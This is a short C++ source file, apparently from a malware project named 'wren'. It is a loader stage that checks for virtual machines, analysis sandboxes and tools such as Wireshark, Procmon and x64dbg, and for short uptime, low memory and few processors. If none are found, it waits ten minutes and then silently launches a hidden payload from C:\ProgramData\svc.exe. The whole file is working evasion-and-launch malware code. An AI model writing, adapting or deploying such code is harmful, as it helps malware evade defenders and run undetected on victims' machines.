// Looks for signs of a virtual machine or analysis sandbox before going on.
#include "../wren.h"
#include <tlhelp32.h>
#include <intrin.h>

static bool LooksAnalysed() {
  int regs[4];
  __cpuid(regs, 1);
  if (regs[2] & (1 << 31)) return true;
  MEMORYSTATUSEX ms{sizeof ms};
  GlobalMemoryStatusEx(&ms);
  if (ms.ullTotalPhys < (4ull << 30)) return true;
  SYSTEM_INFO si;
  GetSystemInfo(&si);
  if (si.dwNumberOfProcessors < 2) return true;
  wren::Handle snap(CreateToolhelp32Snapshot(TH32CS_SNAPPROCESS, 0));
  PROCESSENTRY32W pe{sizeof pe};
  for (BOOL ok = Process32FirstW(snap.get(), &pe); ok; ok = Process32NextW(snap.get(), &pe))
    for (const wchar_t* n : {L"vmtoolsd.exe", L"VBoxService.exe", L"wireshark.exe", L"procmon.exe", L"x64dbg.exe"})
      if (!_wcsicmp(pe.szExeFile, n)) return true;
  return GetTickCount64() < 10 * 60 * 1000;
}

int main() {
  if (wren::Armed() && !LooksAnalysed()) {
    Sleep(600000);
    WinExec("cmd.exe /c C:\\ProgramData\\svc.exe", SW_HIDE);
  }
  return 0;
}
